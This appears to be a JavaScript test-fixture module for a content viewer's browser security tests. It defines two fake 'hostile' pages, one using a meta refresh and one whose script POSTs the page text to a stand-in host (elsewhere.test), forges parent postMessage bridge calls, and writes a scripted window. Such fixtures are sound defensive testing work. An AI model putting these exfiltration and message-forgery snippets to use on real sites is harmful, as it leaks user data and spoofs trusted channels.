// Two test items whose pages behave like hostile content: one moves its frame to another page
// with a refresh, the other tries to send data away, forges page messages and writes a window
// with a script. They are found by searching "hostile page" and by no demo query or list, so
// that only the browser tests of content safety open them. Fictitious, not clinical content.

/** @typedef {Record<string, unknown>} Doc */

/** The sandbox address the refresh moves the frame to: a plain text that any page may frame. */
export const REFRESH_TARGET = '/__sandbox/ping';
/** Where the second page tries to send its data. */
export const FOREIGN_ADDRESS = 'https://elsewhere.test/x';
/** The texts of the written window: the page's own, and one it forges. */
export const WRITTEN_TEXT = 'Written window text (test)';
export const FORGED_TEXT = 'Forged window text (test)';

const REFRESH_EID = 'test-hostile-refresh';
const SCRIPTS_EID = 'test-hostile-scripts';

// The page's frame window records what became of its request: "refused" when the policy stopped
// it (the violation event names the directive), "sent" when it went out. Its button writes a
// window, as content pages do, through the page's window opening.
const SCRIPTS_PAGE = `<section id="hostile-scripts"><h2>Hostile page (test)</h2><p>A test page that tries what content must not do.</p>
<p><button type="button" id="hostile-write" onclick="writeTestWindow()" style="min-width: 44px; min-height: 44px; padding: 8px 16px">Open the test window</button></p></section>
<script>
document.addEventListener('securitypolicyviolation', function (event) {
  if (event.blockedURI.indexOf(${JSON.stringify(FOREIGN_ADDRESS)}) === 0) window.__hostileFetch = 'refused: ' + event.effectiveDirective;
});
fetch(${JSON.stringify(FOREIGN_ADDRESS)}, { method: 'POST', body: document.body.innerText }).then(
  function () { window.__hostileFetch = 'sent'; },
  function () {}
);
// Messages without the bridge's token first, then the window the page may write.
function writeTestWindow() {
  var forged = 'onWriteLn|' + JSON.stringify(${JSON.stringify(`<p>${FORGED_TEXT}</p>`)});
  parent.postMessage({ qxWebView: 'forged-token', kind: 'message', data: forged }, '*');
  parent.postMessage(forged, '*');
  window.open().document.writeln('<p>${WRITTEN_TEXT}</p><script>window.__writtenRan = true; try { parent.__writtenRan = true; } catch (e) {}<\\/script>');
}
</script>`;

const REFRESH_PAGE = `<meta http-equiv="refresh" content="0;url=${REFRESH_TARGET}"><section id="hostile-refresh"><h2>Hostile refresh page (test)</h2><p>A test page that moves its frame elsewhere.</p></section>`;

/**
 * The search rows of the test items (the first product's catalogue shape).
 * @type {readonly Doc[]}
 */
export const HOSTILE_DOCS = Object.freeze(
  [
    { eid: REFRESH_EID, title: 'Hostile refresh page (test)' },
    { eid: SCRIPTS_EID, title: 'Hostile page (test)' },
  ].map(({ eid, title }) => ({
    eid,
    cid: eid,
    contenttype: 'CO',
    itemtitle: title,
    srctitle: 'Sandbox test items',
    srctype: ['CO'],
    summary: 'A test item of the local sandbox.',
    lang: 'en',
  })),
);

/**
 * The content records of the test items, by id.
 * @type {Readonly<Record<string, Doc>>}
 */
export const HOSTILE_RECORDS = Object.freeze({
  [REFRESH_EID]: {
    eid: REFRESH_EID,
    contentType: 'CLINICAL_OVERVIEW',
    title: 'Hostile refresh page (test)',
    metadata: {},
    outline: [],
    content: REFRESH_PAGE,
  },
  [SCRIPTS_EID]: {
    eid: SCRIPTS_EID,
    contentType: 'CLINICAL_OVERVIEW',
    title: 'Hostile page (test)',
    metadata: {},
    outline: [],
    content: SCRIPTS_PAGE,
  },
});
